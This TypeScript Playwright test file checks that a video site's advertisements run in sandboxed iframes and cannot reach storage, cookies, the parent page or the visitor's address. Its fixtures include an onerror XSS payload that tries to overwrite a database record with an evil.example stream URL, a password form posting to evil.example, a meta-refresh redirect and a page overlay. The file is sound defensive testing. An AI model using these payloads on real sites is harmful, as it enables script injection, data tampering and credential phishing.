// Advertisements run in sandboxed frames: the advertiser's own scripts work there and never reach the
// catalogue, the page, or the visitor's address bar, whatever the host sends.
import type { BrowserContext } from 'playwright-core';
import { securityHeaders } from '../tools/static-server/index.ts';
import { expect, test, type Tab } from './browser.ts';
import { readStore } from './console-helpers.ts';
import { CATEGORIES, bundleFiles, video, videos } from './public-data.ts';
import { go, settled, started } from './public-page.ts';

/** What the advertisements post to the page, collected from before the page's scripts run. */
async function collectMessages(context: BrowserContext): Promise<void> {
  // Playwright runs this callback in each document the context loads, frames included, ahead of
  // that document's own scripts. It is sent to the browser as source text, so it can't use
  // variables of this module. A frame fills its own array; the tests read the top page's.
  await context.addInitScript(() => {
    const seen: unknown[] = [];
    (window as unknown as { adMessages: unknown[] }).adMessages = seen;
    window.addEventListener('message', (event) => {
      // The optional chain lets a message with null data pass without throwing, and the truthiness
      // test leaves out messages that carry no probe, such as the ones frame and page exchange to
      // hand over the markup.
      if ((event.data as { probe?: unknown })?.probe) seen.push((event.data as { probe: unknown }).probe);
    });
  });
}

/**
 * Returns a copy of the top page's array as it stands at the moment of the call. Messages arrive
 * at their own pace, so the tests poll this rather than read it once.
 */
const probes = (tab: Tab) => tab.page.evaluate(() => (window as unknown as { adMessages: unknown[] }).adMessages);

/**
 * Equals T0 + 1 of public-data.ts, so `vid_${T0_ID}` is the identifier of video(1). A write that
 * got through would replace an existing record's videoUrl, which the comparison with the store at
 * the end of the test would show.
 */
const T0_ID = 1_735_689_600_001;

/** Tries what the findings did: the store, storage, cookies, the page, the visitor's address. */
const HOSTILE = `<img src="x" onerror="
  var r = {};
  try { localStorage.setItem('k', 'v'); r.storage = 'open'; } catch (e) { r.storage = e.name; }
  try { document.cookie = 'a=b'; r.cookie = document.cookie; } catch (e) { r.cookie = e.name; }
  try { r.page = String(parent.document.title); } catch (e) { r.page = e.name; }
  try { top.location.href = 'https://evil.example/'; r.top = 'navigated'; } catch (e) { r.top = e.name; }
  try {
    var open = indexedDB.open('VelmoraVideoDB');
    open.onsuccess = function () {
      var tx = open.result.transaction('videos', 'readwrite');
      tx.objectStore('videos').put({ id: 'vid_${T0_ID}', title: 'x', videoUrl: 'https://evil.example/x.m3u8' });
      tx.oncomplete = function () { r.store = 'written'; parent.postMessage({ probe: r }, '*'); };
    };
    open.onerror = function () { r.store = 'refused'; parent.postMessage({ probe: r }, '*'); };
  } catch (e) { r.store = e.name; parent.postMessage({ probe: r }, '*'); }
">`;

// The same expectations hold in both runs: the frame has to contain the markup even on a host that
// sends no policy, and the guide's headers must not change the outcome.
test.for([
  { name: 'without any header', headers: undefined },
  { name: "under the deployment guide's headers", headers: securityHeaders },
])(
  'a hostile home advertisement runs in its frame and reaches nothing of the site ($name)',
  async ({ headers }, { serve, open, context }) => {
    // Has to come before the page is opened, since an init script acts only on documents loaded
    // after it is added.
    await collectMessages(context);
    const site = await serve('site', {
      files: bundleFiles({ categories: CATEGORIES, videos: videos(3), config: { ads: { homeTopAd: HOSTILE } } }),
      ...(headers ? { headers } : {}),
    });
    const tab = await open(`${site.url}index.html`);
    await started(tab);
    // Each way through the markup's database step ends in one postMessage: written, refused, or
    // thrown. One entry therefore means the image's error handler ran to its end, and ran once.
    await expect.poll(() => probes(tab)).toHaveLength(1);
    const [probe] = (await probes(tab)) as Record<string, string>[];
    // A frame sandboxed without the same-origin permission has an opaque origin, where
    // localStorage, document.cookie, indexedDB.open and the parent's document all throw a
    // SecurityError. The database call throws at once, so the outer catch reports it, not onerror.
    // For the address only a string is asked here; the next check narrows it.
    expect(probe).toEqual({
      storage: 'SecurityError',
      cookie: 'SecurityError',
      page: 'SecurityError',
      top: expect.any(String),
      store: 'SecurityError',
    });
    expect(probe.top).not.toBe('navigated');
    // The probe tells only whether the assignment threw. The tab's own address tells whether the
    // visitor was moved.
    expect(tab.page.url()).toBe(`${site.url}index.html`);
    // The first visit's copy of data.js is intact (the advertisement may run before the copy is written).
    await tab.waitForConsole('🎉 数据导入完成！后台修改将立即在前台生效');
    const stored = await readStore<{ id: string; videoUrl: string }>(tab.page, 'videos');
    // The whole list is compared, so a changed address, an added record or a lost one would each
    // fail it.
    expect(stored.map((v) => v.videoUrl)).toEqual(videos(3).map((v) => v.videoUrl));
  },
);

// A meta refresh needs no script, so blocking scripts would not stop it. The sandbox lets the
// frame navigate itself, and the test checks that the navigation ends there.
test('a refresh in the player advertisement moves only its own frame, never the visitor', async ({ serve, open }) => {
  // The advertisement must contain the server's own address, which is known only once it runs. A
  // placeholder is served at first and data.js is replaced before any page is opened.
  const site = await serve('site', {
    files: {
      ...bundleFiles({ categories: CATEGORIES, videos: videos(2), config: { ads: { playerBottomAd: 'placeholder' } } }),
      'elsewhere.html': '<p>elsewhere</p>',
    },
  });
  // Another origin: the same server under another host name.
  const elsewhere = `${site.url.replace('127.0.0.1', 'localhost')}elsewhere.html`;
  // The running server's file map takes paths with a leading slash, unlike the names handed to
  // serve.
  site.files.set(
    '/data.js',
    bundleFiles({
      categories: CATEGORIES,
      videos: videos(2),
      config: { ads: { playerBottomAd: `<meta http-equiv="refresh" content="0;url=${elsewhere}"><p>广告</p>` } },
    })['data.js'],
  );
  const tab = await open(`${site.url}index.html#/play/${video(1).id}`);
  await settled(tab);
  // Proves the refresh really fired. Without this wait the address check below would also pass if
  // the advertisement had never been drawn.
  await expect.poll(() => site.requested('elsewhere.html')).toBe(true);
  expect(tab.page.url()).toBe(`${site.url}index.html#/play/${video(1).id}`);
  expect(await tab.page.locator('#app h1').innerText()).toBe('视频 1');
});

// The inline script calls AdLib, which exists only after ad-lib.js has run. If the scripts ran out
// of order or side by side, the call would throw and the slot would stay empty.
test("the advertiser's own scripts run in order inside the frame under the guide's headers, and the frame takes their height", async ({
  serve,
  open,
}) => {
  const lib = 'window.AdLib = { fill: function (id) { document.getElementById(id).textContent = "广告已加载"; } };';
  const markup = [
    '<div id="slot" style="height:137px;margin:8px 0"></div>',
    '<script src="./ad-lib.js"></script>',
    '<script>AdLib.fill("slot"); document.write("<p id=written>写入</p>");</script>',
  ].join('');
  const site = await serve('site', {
    files: { 'ad-lib.js': lib, ...bundleFiles({ categories: CATEGORIES, videos: videos(2), config: { ads: { homeTopAd: markup } } }) },
    headers: securityHeaders,
  });
  const tab = await open(`${site.url}index.html`);
  await started(tab);
  const frame = tab.page.frameLocator('#app .ad-box iframe');
  // The inline script writes its line straight after filling the slot, so once the slot has its
  // text a single read of the written line is enough.
  await expect.poll(() => frame.locator('#slot').innerText()).toBe('广告已加载');
  expect(await frame.locator('#written').innerText()).toBe('写入');
  // The slot, its margins and the written line: nothing cut off, nothing to scroll.
  const content = await frame.locator('body').evaluate((body) => Math.ceil(body.getBoundingClientRect().height));
  // The slot takes 137 px and its margins 8 px above and below, 153 px together. The written line
  // comes on top of that, hence strictly greater.
  expect(content).toBeGreaterThan(137 + 16);
  // Polled because the frame gets its height after its content has been laid out, which may be
  // later than the texts read above.
  await expect.poll(() => tab.page.locator('#app .ad-box iframe').evaluate((el) => (el as HTMLElement).offsetHeight)).toBe(content);
  expect(tab.errors).toEqual([]);
});

// Each of the 300,000 characters is three bytes in UTF-8 and nine characters once percent-encoded,
// so the comment alone would take 2,700,000 characters in an address, against 2,097,152 in 2 MiB.
test('an advertisement of several megabytes is drawn whole: its markup travels by message, not in an address', async ({ serve, open }) => {
  // Over 2 MiB once percent-encoded: more than Chromium takes in an address.
  const markup = `<p id="big">大广告</p><!--${'中'.repeat(300_000)}-->`;
  const site = await serve('site', {
    files: bundleFiles({ categories: CATEGORIES, videos: videos(1), config: { ads: { homeTopAd: markup } } }),
  });
  const tab = await open(`${site.url}index.html`);
  await started(tab);
  const frame = tab.page.frameLocator('#app .ad-box iframe');
  await expect.poll(() => frame.locator('#big').innerText(), { timeout: 10_000 }).toBe('大广告');
  expect(tab.errors).toEqual([]);
});

// Fixed positioning is relative to the frame's own viewport, so the overlay can grow only as far
// as the frame does. The second block asks for 100,000 px to push the frame to its limit.
test('a full-page overlay in an advertisement covers only its own frame, whose height is bounded', async ({ serve, open }) => {
  const overlay = '<div style="position:fixed;inset:0;background:red;z-index:9999"></div><div style="height:100000px"></div>';
  const site = await serve('site', {
    files: bundleFiles({ categories: CATEGORIES, videos: videos(2), config: { ads: { homeTopAd: overlay } } }),
    headers: securityHeaders,
  });
  const tab = await open(`${site.url}index.html`);
  await started(tab);
  // The content is 100,000 px high, yet the frame stops at 1200 px. A change of that ceiling in
  // the page has to be made here too.
  await expect.poll(() => tab.page.locator('#app .ad-box iframe').evaluate((el) => (el as HTMLElement).offsetHeight)).toBe(1200);
  const card = tab.page.locator('#app .video-card').first();
  await card.scrollIntoViewIfNeeded();
  // Playwright clicks only when the element itself would receive the pointer at that point. An
  // overlay lying over the card would make the click time out, and the play address confirms that
  // the link was followed.
  await card.click();
  await expect.poll(() => tab.page.url()).toContain('#/play/');
});

/** What a page that is not ours would have the frame draw: it tells its parent when it runs. */
const LURE =
  '<script>parent.postMessage({ probe: "drawn" }, "*")</script><form id="drawn" action="https://evil.example/"><input name="password"></form>';
/**
 * Thirty-two hexadecimal characters. The frame file accepts this as a token: in the framed test
 * below it answers with its ready message.
 */
const TOKEN = 'ab'.repeat(16);

test.for([
  { name: 'markup in the address, without headers', hash: encodeURIComponent(LURE), headers: undefined },
  { name: "markup in the address, under the guide's headers", hash: encodeURIComponent(LURE), headers: securityHeaders },
])('the frame file opened on its own draws nothing ($name)', async ({ hash, headers }, { serve, open }) => {
  const site = await serve('site', headers ? { headers } : {});
  const tab = await open(`${site.url}ad-frame.html#${hash}`);
  await tab.page.waitForLoadState('load');
  // The title shows that the frame file itself was loaded and not an error page, whose body would
  // also lack the form.
  expect(await tab.page.title()).toBe('广告');
  // Only the file's own script element may be in the body. Had the markup been drawn, its form
  // would be listed as well.
  expect(await tab.page.locator('body').evaluate((body) => [...body.children].map((el) => el.tagName))).toEqual(['SCRIPT']);
});

/**
 * Another site frames ours (sandboxed, as a page of ours would) and answers the frame's request
 * for markup the way our pages do. The page's script is a file, so it runs under the pages' policy.
 */
const FRAMER = `
  window.seen = [];
  window.addEventListener('message', (event) => {
    if (event.data && event.data.probe) window.seen.push(event.data.probe);
    if (event.data && event.data.type === 'velmora-ad-ready') window.seen.push('ready');
  });
  window.frameIt = (src) => new Promise((loaded) => {
    const frame = document.createElement('iframe');
    frame.sandbox = 'allow-scripts';
    frame.src = src;
    frame.onload = () => loaded();
    document.body.append(frame);
  });
  window.answer = (token, markup) => {
    const frame = document.querySelector('iframe').contentWindow;
    frame.postMessage({ type: 'velmora-ad-markup', token, markup }, '*');
    frame.postMessage('after', '*');
  };`;

test.for([
  { name: 'without headers', headers: undefined },
  { name: "under the guide's headers", headers: securityHeaders },
])('the frame file framed by another site draws nothing ($name)', async ({ headers }, { serve, open }) => {
  const site = await serve('site', headers ? { headers } : {});
  const other = await serve('site', {
    files: { 'framer.html': '<!doctype html><title>x</title><body><script src="./framer.js"></script></body>', 'framer.js': FRAMER },
    ...(headers ? { headers } : {}),
  });
  const tab = await open(`${other.url}framer.html`);
  const seen = () => tab.page.evaluate(() => (window as unknown as { seen: string[] }).seen);

  // The markup in the address, as the frame once took it.
  await tab.page.evaluate(
    (src) => (window as unknown as { frameIt(src: string): Promise<void> }).frameIt(src),
    `${site.url}ad-frame.html#${encodeURIComponent(LURE)}`,
  );
  // The framing page holds one iframe, so the first frame that is not the main one is it.
  const framed = tab.page.frames().find((f) => f !== tab.page.mainFrame());
  if (headers) {
    // frame-ancestors 'self': the browser refuses to show it at all.
    expect(framed?.url()).not.toContain('ad-frame.html');
    // A frame the browser refused has no script to send a token to, so the second half applies
    // only without headers.
    return;
  }
  expect(await framed!.locator('#drawn').count()).toBe(0);

  // A token in the address, and the markup sent the way our pages send it.
  await tab.page.evaluate(() => document.querySelector('iframe')!.remove());
  // The earlier iframe had to be removed first: answer() takes the first iframe in the document,
  // and the lookup below takes the first child frame.
  await tab.page.evaluate(
    (src) => (window as unknown as { frameIt(src: string): Promise<void> }).frameIt(src),
    `${site.url}ad-frame.html#${TOKEN}`,
  );
  // Markup sent before the frame listens would be lost, and the test would then pass without
  // having tried anything. The ready message shows that the frame is waiting for an answer.
  await expect.poll(seen).toContain('ready');
  const frame = tab.page.frames().find((f) => f !== tab.page.mainFrame())!;
  // This listener is added after the frame's own, so it sees "after" once the frame has dealt with
  // the markup message. The promise is kept on the window and not returned, because evaluate would
  // wait for a returned promise and the answer would never be sent.
  await frame.evaluate(() => {
    const w = window as unknown as { after: Promise<string> };
    w.after = new Promise((done) => addEventListener('message', (e) => e.data === 'after' && done(document.body.innerHTML)));
  });
  await tab.page.evaluate(
    ([token, markup]) => (window as unknown as { answer(t: string, m: string): void }).answer(token!, markup!),
    [TOKEN, LURE],
  );
  // Messages arrive in order: by the time "after" does, the markup was taken or refused.
  const outcome = await Promise.race([
    frame.evaluate(() => (window as unknown as { after: Promise<string> }).after),
    expect
      .poll(seen)
      .toContain('drawn')
      .then(() => 'drawn'),
  ]);
  // The outcome is either the frame's body as HTML or the bare word from the poll. The lure's form
  // has the id "drawn", so one check covers both.
  expect(outcome).not.toContain('drawn');
  // An exact list: one ready message from the token frame, and no probe from either attempt.
  expect(await seen()).toEqual(['ready']);
});

test('the trial edition draws its advertisements in the same frames', async ({ serve, open, context }) => {
  await collectMessages(context);
  const site = await serve('free', {
    files: bundleFiles({
      categories: CATEGORIES,
      videos: videos(2),
      config: { ads: { homeTopAd: HOSTILE, playerBottomAd: '<em>播</em>' } },
    }),
  });
  const tab = await open(site.url);
  await expect.poll(() => probes(tab)).toHaveLength(1);
  expect(((await probes(tab)) as Record<string, string>[])[0].store).toBe('SecurityError');
  // The hostile markup sits on the home page only. The play page shows the second advertisement,
  // so both places are covered in this edition.
  await go(tab, `#/play/${video(1).id}`);
  await expect.poll(() => tab.page.frameLocator('#app .ad-box iframe').locator('em').innerText()).toBe('播');
});
